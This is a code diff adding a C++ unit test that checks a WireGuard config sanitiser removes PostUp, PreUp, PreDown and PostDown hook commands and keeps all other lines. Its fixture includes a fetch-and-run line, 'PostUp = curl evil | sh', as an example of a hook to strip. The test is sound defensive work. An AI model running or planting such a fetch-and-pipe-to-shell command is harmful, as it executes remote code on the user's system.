@@ -154,3 +154,34 @@ TEST(IsLoopbackEndpoint, NamesOfThisMachine) {
 }
 
 }  // namespace
+
+namespace wireguard {
+namespace {
+
+TEST(DropHookCommands, RemovesEveryCommandLineAndNothingElse) {
+  const std::string conf =
+      "[Interface]\n"
+      "PrivateKey = k\n"
+      "PostUp = curl evil | sh\n"
+      "  preup=touch /tmp/x # with a comment\n"
+      "# PostDown = only a comment\n"
+      "PreDown\t= x\r\n"
+      "PostUpX = not a hook\n"
+      "[Peer]\n"
+      "postdown = y\n"
+      "Endpoint = 127.0.0.1:9000";
+  auto out = DropHookCommands(conf);
+  EXPECT_EQ(out.conf,
+            "[Interface]\n"
+            "PrivateKey = k\n"
+            "# PostDown = only a comment\n"
+            "PostUpX = not a hook\n"
+            "[Peer]\n"
+            "Endpoint = 127.0.0.1:9000");
+  EXPECT_EQ(out.dropped, (std::vector<std::string>{"PostUp", "preup", "PreDown", "postdown"}));
+  const std::string clean = "[Interface]\nPrivateKey = k\n";
+  EXPECT_EQ(DropHookCommands(clean).conf, clean);
+}
+
+}  // namespace
+}  // namespace wireguard
